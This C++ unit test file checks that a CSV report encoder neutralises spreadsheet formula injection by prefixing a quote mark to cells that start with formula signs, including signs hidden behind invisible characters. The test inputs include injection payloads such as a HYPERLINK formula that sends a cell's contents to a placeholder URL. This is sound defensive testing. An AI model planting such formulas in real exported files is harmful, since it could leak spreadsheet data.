// The CSV report, read back by Python's csv module.
#include "Services/Reports/CSVEncoder.h"

#include "Fixtures.h"
#include "ReportFixtures.h"
#include "TempDir.h"

#include <gtest/gtest.h>
#include <nlohmann/json.hpp>

using namespace kb;

namespace {

// Rows as Python's csv reader sees them; empty when python3 is missing.
std::optional<nlohmann::json> readBack(const std::string& csv) {
    if (!kbtest::haveTool("python3"))
        return std::nullopt;
    kbtest::TempDir dir;
    const auto file = kbtest::writeFile(dir / "r.csv", csv);
    std::string out;
    const int status = kbtest::runProgram(
        {"python3", "-c",
         "import csv,json,sys\nwith open(sys.argv[1], newline='', encoding='utf-8') as f:\n"
         "    print(json.dumps(list(csv.reader(f))))",
         file.string()},
        &out);
    EXPECT_EQ(status, 0);
    return nlohmann::json::parse(out);
}

MetadataVisibilitySettings onlyData(std::set<std::string> hidden) {
    return {{{"dataReports", std::move(hidden)}}};
}

} // namespace

TEST(CSVEncoderTest, AllFieldsWithoutSettingsAndOneRowPerClip) {
    const std::string csv = CSVEncoder::encode({kbtest::videoClip("a.mov"), kbtest::videoClip("b.mov")}, {});
    auto rows = readBack(csv);
    if (!rows)
        GTEST_SKIP() << "python3 missing";
    ASSERT_EQ(rows->size(), 3u);
    EXPECT_EQ((*rows)[0].size(), metadataDisplayFieldCount);
    EXPECT_EQ((*rows)[0][0], csvTitle(MetadataDisplayField::cameraMaker));
    EXPECT_EQ(csv.back(), '\n');
    EXPECT_EQ(csv.find('\r'), std::string::npos);
}

TEST(CSVEncoderTest, OuterTextsSurviveTheRoundTrip) {
    // Only the file name column, so each text lands in one known cell.
    std::set<std::string> hidden;
    for (auto f : allMetadataDisplayFields())
        if (f != MetadataDisplayField::fileName)
            hidden.insert(std::string(rawValue(f)));
    // Other targets' sets do not remove columns.
    MetadataVisibilitySettings visibility = onlyData(hidden);
    visibility.hiddenFieldIDsByTarget["visualReports"] = {"fileName"};
    // Names a spreadsheet would run as formulas read back as text, behind a quote mark.
    const std::vector<std::pair<std::string, std::string>> names = {
        {"Maker, Inc.mov", "Maker, Inc.mov"},
        {"12\" rig.mov", "12\" rig.mov"},
        {"line\nfeed.mov", "line\nfeed.mov"},
        {"lone\rreturn.mov", "lone\rreturn.mov"},
        {" semi;colon\ttab.mov", " semi;colon\ttab.mov"},
        {"=cmd.mov", "'=cmd.mov"},
        {"=HYPERLINK(\"http://example.invalid/?\"&A2;\"open\").mov",
         "'=HYPERLINK(\"http://example.invalid/?\"&A2;\"open\").mov"},
        {"+1.mov", "'+1.mov"},
        {"-2.mov", "'-2.mov"},
        {"@SUM(A1).mov", "'@SUM(A1).mov"},
        {"\ttab.mov", "'\ttab.mov"},
        {"\rreturn.mov", "'\rreturn.mov"},
        {"a=b+c-d@e.mov", "a=b+c-d@e.mov"},
        {"plain.mov", "plain.mov"},
        {"crlf\r\n.mov", "crlf\r\n.mov"},
        {"caf\u00e9.mov", "caf\u00e9.mov"}};
    std::vector<ClipMetadata> clips;
    for (const auto& [name, cell] : names)
        clips.push_back(kbtest::videoClip(name));
    const std::string csv = CSVEncoder::encode(clips, visibility);
    EXPECT_NE(csv.find("\"12\"\" rig.mov\""), std::string::npos);
    EXPECT_NE(csv.find("\n semi;colon\ttab.mov\n"), std::string::npos); // not quoted
    EXPECT_NE(csv.find("\n\"'=cmd.mov\"\n"), std::string::npos); // the safe form: quoted, quote mark first
    auto rows = readBack(csv);
    if (!rows)
        GTEST_SKIP() << "python3 missing";
    ASSERT_EQ(rows->size(), names.size() + 1);
    EXPECT_EQ((*rows)[0], nlohmann::json::array({csvTitle(MetadataDisplayField::fileName)}));
    for (size_t i = 0; i < names.size(); ++i)
        EXPECT_EQ((*rows)[i + 1], nlohmann::json::array({names[i].second})) << i;
}

// Every column of outside text is guarded alike; the numbers the report formats (a negative frame
// rate, a channel count) stay numbers, and a text made from numbers that is not one is guarded too.
TEST(CSVEncoderTest, FormulaCellsPerColumn) {
    using F = MetadataDisplayField;
    struct Case {
        F field;
        void (*set)(ClipMetadata&);
        std::string cell;
    };
    const Case cases[] = {
        {F::cameraMaker, [](ClipMetadata& c) { c.camera.manufacturer = "=1+1"; }, "'=1+1"},
        {F::cameraModel, [](ClipMetadata& c) { c.camera.model = "@cam"; }, "'@cam"},
        {F::fileReel, [](ClipMetadata& c) { c.reelName = "-A001"; }, "'-A001"},
        {F::exposureISO, [](ClipMetadata& c) { c.recording.iso = "-3"; }, "'-3"}, // a tool's text
        {F::timecodeStart, [](ClipMetadata& c) { c.timecode = "+01:00:00:00"; }, "'+01:00:00:00"},
        {F::filePath, [](ClipMetadata& c) { c.path = "\t/media/x.mov"; }, "'\t/media/x.mov"},
        {F::warnings,
         [](ClipMetadata& c) {
             c.warnings = {"=bad", "worse"};
         },
         "'=bad; worse"},
        {F::timecodeFPS, [](ClipMetadata& c) { c.timecodeInfo = ClipTimecode{}, c.timecodeInfo->fps = -25; },
         "-25"},
        {F::audioChannels, [](ClipMetadata& c) { c.audioChannels = -2; }, "-2"},
        {F::videoAspect, [](ClipMetadata& c) { c.width = -4, c.height = 3; }, "-1.33"},
        {F::videoResolution, [](ClipMetadata& c) { c.width = -4, c.height = 3; }, "'-4 x 3"},
        {F::fileName, [](ClipMetadata& c) { c.fileName = "A001.mov"; }, "A001.mov"},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(std::string(rawValue(c.field)));
        std::set<std::string> hidden;
        for (auto f : allMetadataDisplayFields())
            if (f != c.field)
                hidden.insert(std::string(rawValue(f)));
        ClipMetadata clip = kbtest::videoClip("A001.mov");
        c.set(clip);
        EXPECT_EQ(displayValue(c.field, clip), c.cell[0] == '\'' ? c.cell.substr(1) : c.cell);
        auto rows = readBack(CSVEncoder::encode({clip}, onlyData(hidden)));
        if (!rows)
            GTEST_SKIP() << "python3 missing";
        ASSERT_EQ(rows->size(), 2u);
        EXPECT_EQ((*rows)[1], nlohmann::json::array({c.cell}));
    }
}

TEST(CSVEncoderTest, EdgeShapes) {
    std::set<std::string> all;
    for (auto f : allMetadataDisplayFields())
        all.insert(std::string(rawValue(f)));
    EXPECT_EQ(CSVEncoder::encode({kbtest::videoClip("a.mov"), kbtest::videoClip("b.mov")}, onlyData(all)),
              "\n\n\n");
    const std::string noClips = CSVEncoder::encode({}, {});
    EXPECT_EQ(std::count(noClips.begin(), noClips.end(), '\n'), 1);
    EXPECT_EQ(noClips.back(), '\n');

    // One column, and its cells empty: each row is still a record (an empty line is none to a reader),
    // and two empty cells need nothing more than their comma.
    std::set<std::string> allButName = all, allButNameAndReel = all;
    allButName.erase("fileName");
    allButNameAndReel.erase("fileName");
    allButNameAndReel.erase("fileReel");
    ClipMetadata blank = kbtest::videoClip("");
    blank.reelName.clear();
    const std::string oneColumn = CSVEncoder::encode({blank, blank}, onlyData(allButName));
    EXPECT_EQ(oneColumn, "File Name\n\"\"\n\"\"\n");
    EXPECT_EQ(CSVEncoder::encode({blank}, onlyData(allButNameAndReel)), "File Name,Reel\n,\n");
    const auto rows = readBack(oneColumn);
    if (!rows)
        GTEST_SKIP() << "python3 missing";
    EXPECT_EQ(*rows, nlohmann::json::parse(R"([["File Name"], [""], [""]])"));
}

// A formula sign behind blanks that a spreadsheet may trim (every kind of space, control characters,
// zero-width and other invisible characters, one or two of them) is guarded like one in front, with the
// quote mark before the blanks; behind anything visible it is plain text.
TEST(CSVEncoderTest, FormulaSignsBehindBlanks) {
    const std::vector<std::string> blanks{
        " ",      "\t",     "\n",     "\v",     "\f",     "\r",     "\x01",   "\x1F",    "\u0085",
        "\u00A0", "\u1680", "\u180E", "\u2000", "\u2003", "\u2007", "\u200A", "\u200B",  "\u200E",
        "\u2028", "\u2029", "\u202F", "\u205F", "\u2060", "\u3000", "\uFEFF", " \u00A0", "\u3000\u200B"};
    const std::vector<std::string> visible{"a", "0", "_", "'", "\u00E9", "\u00B7"};
    std::vector<ClipMetadata> clips;
    std::vector<std::string> expected;
    for (const char* sign : {"=", "+", "-", "@"}) {
        for (const std::string& blank : blanks) {
            clips.push_back(kbtest::videoClip("A.mov", blank + sign + "1+1"));
            expected.push_back("'" + blank + sign + "1+1");
        }
        for (const std::string& text : visible) {
            clips.push_back(kbtest::videoClip("A.mov", text + sign + "1+1"));
            expected.push_back(text + sign + "1+1");
        }
    }
    std::set<std::string> hidden;
    for (auto field : allMetadataDisplayFields())
        if (field != MetadataDisplayField::fileReel)
            hidden.insert(std::string(rawValue(field)));
    const auto rows = readBack(CSVEncoder::encode(clips, onlyData(hidden)));
    if (!rows)
        GTEST_SKIP() << "python3 missing";
    ASSERT_EQ(rows->size(), clips.size() + 1);
    for (size_t i = 0; i < clips.size(); ++i)
        EXPECT_EQ((*rows)[i + 1], nlohmann::json::array({expected[i]}))
            << ::testing::PrintToString(clips[i].reelName);
}
